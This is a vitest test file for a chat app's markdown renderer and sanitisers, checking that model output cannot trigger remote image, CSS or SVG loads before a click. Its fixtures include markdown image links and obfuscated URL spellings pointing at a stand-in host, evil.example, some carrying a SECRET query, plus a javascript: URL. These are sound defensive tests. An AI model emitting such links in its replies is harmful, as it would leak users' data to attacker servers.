// @vitest-environment jsdom
// Model text may spell a web address in ways the page still resolves to that host. Whatever the
// spelling, nothing the renderer or the sanitisers give back loads anything but the app's own
// origin, data:, blob: or the engine's image route until the user clicks.
import { beforeAll, describe, expect, it } from "vitest";
import { renderMarkdown } from "../../../../src/conversation/markdown/renderer";
import { sanitizeTrusted } from "../../../../src/conversation/markdown/sanitize";
import { cssShowsAtOnce, judgeImageAddress, srcsetShowsAtOnce } from "../../../../src/conversation/images/imageAddress";

beforeAll(() => {
  // The page's own base, as in the shell.
  const base = document.createElement("base");
  base.href = "zuvi-desktop://localhost/index.html";
  document.head.append(base);
});

const LOADING = ["src", "srcset", "poster", "background", "data", "lowsrc", "dynsrc"];

/** Every load the markup would make at once that the page may not make. */
function forbiddenLoads(host: Element): string[] {
  const found: string[] = [];
  for (const element of host.querySelectorAll("*")) {
    for (const attribute of element.attributes) {
      const { name, value } = attribute;
      const svgHref = element.namespaceURI === "http://www.w3.org/2000/svg" && /^(?:xlink:)?href$/.test(name) && element.localName !== "a";
      if (name === "srcset" ? !srcsetShowsAtOnce(value) : (LOADING.includes(name) || svgHref) && judgeImageAddress(value).kind !== "show") found.push(`${element.localName}[${name}=${value}]`);
      if ((name === "style" || /url\(/i.test(value)) && !cssShowsAtOnce(value)) found.push(`${element.localName}[${name}=${value}]`);
    }
    if (element.localName === "style" && !cssShowsAtOnce(element.textContent ?? "")) found.push(`style{${element.textContent}}`);
  }
  return found;
}

function rendered(markdown: string): HTMLElement {
  const host = document.createElement("div");
  host.innerHTML = renderMarkdown(markdown);
  return host;
}

describe("remote loads in model output", () => {
  it.each([
    ["![a](https:evil.example/p.png?d=SECRET)", "https://evil.example/p.png?d=SECRET"],
    ["![a](https:/evil.example/p.png)", "https://evil.example/p.png"],
    ["![a](http:evil.example/p.png)", "http://evil.example/p.png"],
    ["![a](HTTPS://EVIL.EXAMPLE/p.png)", "https://evil.example/p.png"],
    ['<img src="https:\\\\evil.example/p.png">', "https://evil.example/p.png"],
    ['<img src="ht&#9;tps://evil.example/p.png">', "https://evil.example/p.png"],
    ['<img src="ht\ttps://evil.example/p.png">', "https://evil.example/p.png"],
    ['<img src=" HTTP:evil.example/p.png ">', "http://evil.example/p.png"],
  ])("%s waits for a click", (markdown, address) => {
    const host = rendered(markdown);
    expect(forbiddenLoads(host)).toEqual([]);
    expect([...host.querySelectorAll("[data-tovu-remote-image]")].map((e) => e.getAttribute("data-tovu-remote-image"))).toEqual([address]);
  });

  it.each([
    // Against the app's scheme a scheme-relative address names another host of the app's scheme.
    "![a](//evil.example/p.png)",
    '<img src="/ok.png" srcset="https://evil.example/a.png 2x, /ok.png 1x">',
    '<picture><source srcset="https:evil.example/s.png"><img src="/ok.png"></picture>',
    '<p style="background:url(https:evil.example/b.png)">x</p>',
    '<table background="https:evil.example/t.png"><tr><td>x</td></tr></table>',
    '<video poster="https:evil.example/p.png"></video>',
    '<input type="image" src="https:evil.example/i.png">',
    '<svg><image href="https:evil.example/s.png"/><use xlink:href="//evil.example/u.svg#a"/></svg>',
  ])("other loading attributes are dropped: %s", (markdown) => {
    expect(forbiddenLoads(rendered(markdown))).toEqual([]);
  });

  it("keeps the page's own images, data addresses and the engine's image route", () => {
    const host = rendered('![a](data:image/png;base64,iVBORw0KGgo=) <img src="/logo.svg"> <img src="http://127.0.0.1:5231/agent/asset/abc?s=1">');
    expect([...host.querySelectorAll("img")].map((image) => image.getAttribute("src"))).toEqual([
      "data:image/png;base64,iVBORw0KGgo=",
      "/logo.svg",
      "http://127.0.0.1:5231/agent/asset/abc?s=1",
    ]);
    expect(host.querySelector("[data-tovu-remote-image]")).toBeNull();
    expect(judgeImageAddress("http://127.0.0.1:5231/agent/sessions").kind).toBe("ask");
    expect(judgeImageAddress("blob:zuvi-desktop://localhost/1").kind).toBe("show");
    expect(judgeImageAddress("javascript:alert(1)").kind).toBe("drop");
  });

  it("the diagram and math sanitiser keeps styling but no remote load", () => {
    const host = document.createElement("div");
    host.innerHTML = sanitizeTrusted(
      '<svg><style>@import url(https://evil.example/a.css); .n{fill:url(#grad);background:url("https:evil.example/b.png")}</style>' +
        '<image href="https:evil.example/s.png"/><rect fill="url(https://evil.example/p#x)" marker-end="url(#arrow)" style="fill:red"/>' +
        '<foreignObject><div><img src="https:evil.example/f.png"></div></foreignObject></svg>' +
        '<span class="katex" style="height:0.68em;vertical-align:-0.15em">x</span>',
    );
    expect(forbiddenLoads(host)).toEqual([]);
    expect(host.querySelector("rect")!.getAttribute("marker-end")).toBe("url(#arrow)");
    expect(host.querySelector("rect")!.getAttribute("style")).toBe("fill:red");
    expect(host.querySelector("style")!.textContent).toContain("url(#grad)");
    expect(host.querySelector("span.katex")!.getAttribute("style")).toContain("vertical-align");
  });
});
